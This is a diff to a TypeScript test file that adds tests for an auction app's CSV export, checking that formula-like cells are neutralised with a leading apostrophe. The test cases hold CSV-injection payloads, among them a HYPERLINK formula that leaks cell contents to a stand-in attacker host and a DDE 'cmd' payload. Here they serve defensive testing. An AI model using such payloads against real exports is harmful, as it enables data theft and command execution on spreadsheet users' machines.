@@ -8,7 +8,7 @@ import { join, resolve } from 'node:path';
 import { parse } from 'csv-parse/sync';
 import { absoluteDataDir, dataPaths, defaultDataDir } from '../../src/data-dir.ts';
 import { browserCommand, openInBrowser, type Spawn } from '../../src/station/run/browser.ts';
-import { CSV_HEADER, csvCell } from '../../src/station/shows/csv.ts';
+import { CSV_HEADER, csvCell, showCsv, type CsvRow } from '../../src/station/shows/csv.ts';
 import { startStation } from '../../src/station/index.ts';
 import { DEFAULT_COMMAND_TTL_MS, DEFAULT_PORT, DEFAULT_SWEEP_INTERVAL_MS, parseRunOptions, SWEEP_MIN_MS, TIMER_MAX_MS, type RunOptions } from '../../src/station/run/options.ts';
 import { cupsMissing, createCupsTransport } from '../../src/transports/cups.ts';
@@ -521,6 +521,42 @@ describe('GET /export.csv', () => {
       assert.deepEqual(byTitle.get(titles.n1), ['paid', 'BUY_IT_NOW', zoe.username, titles.n1, '0.05', 'On1', 'Ln1', iso(n1.closedAt), iso(n1.paidAt), 'printed', '1', '']);
       assert.match(iso(u2.closedAt), /^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}Z$/);
       assert.equal(records.length, 4, 'the bid and the unsold auction are not exported');
+    }));
+
+  test('a text cell a spreadsheet would run as a formula gets a leading apostrophe; numbers stay numbers', () => {
+    const row = (fields: Partial<CsvRow>): CsvRow => ({
+      state: 'paid', kind: 'AUCTION', buyer: 'kayla', title: 'Card', amountCents: 1250, orderId: 'O1', listingId: 'L1',
+      closedAt: 0, paidAt: 0, label: { status: 'printed', count: 1 }, ...fields,
+    });
+    // the field, the text given, the cell a spreadsheet reads back
+    const cases: Array<[keyof CsvRow, string, string]> = [
+      ['buyer', '=HYPERLINK("http://evil.example/?"&A1,"x")', `'=HYPERLINK("http://evil.example/?"&A1,"x")`],
+      ['buyer', '@SUM(1+1)', "'@SUM(1+1)"],
+      ['title', '+cmd|" /C calc"!A0', `'+cmd|" /C calc"!A0`],
+      ['title', '-2+3', "'-2+3"],
+      ['title', '\t=1+1', "'\t=1+1"],
+      ['title', '\r=1+1', "'\r=1+1"],
+      ['orderId', '=1+1', "'=1+1"],
+      ['listingId', '@A1', "'@A1"],
+      ['title', 'a = b + c', 'a = b + c'],
+      ['buyer', "'already", "'already"],
+    ];
+    for (const [field, given, expected] of cases) {
+      const records: string[][] = parse(showCsv([row({ [field]: given })]), { bom: true });
+      assert.equal(records[1]![CSV_HEADER.split(',').indexOf(field)], expected, `${field} ${JSON.stringify(given)}`);
+    }
+    // A refund-like negative amount and the count are numbers of the station's own: never prefixed.
+    const records: string[][] = parse(showCsv([row({ amountCents: -500, label: { status: 'printed', count: 2 } })]), { bom: true });
+    assert.deepEqual([records[1]![4], records[1]![10]], ['-5.00', '2']);
+  });
+
+  test('the export of a show with a formula for a handle reads it as text', () =>
+    withStation(async (t) => {
+      const A = framesFor(SHOW_A);
+      const evil = user('=HYPERLINK("http://evil.example","win")');
+      await t.frame(A.hammer('u1', evil, 1000, '@SUM(A1:A9)'));
+      const records: string[][] = parse((await t.get('/export.csv')).text, { bom: true });
+      assert.deepEqual([records[1]![2], records[1]![3]], [`'${evil.username}`, "'@SUM(A1:A9)"]);
     }));
 
   test('one cell: quoted only when it holds a comma, a quote or a line break', () => {
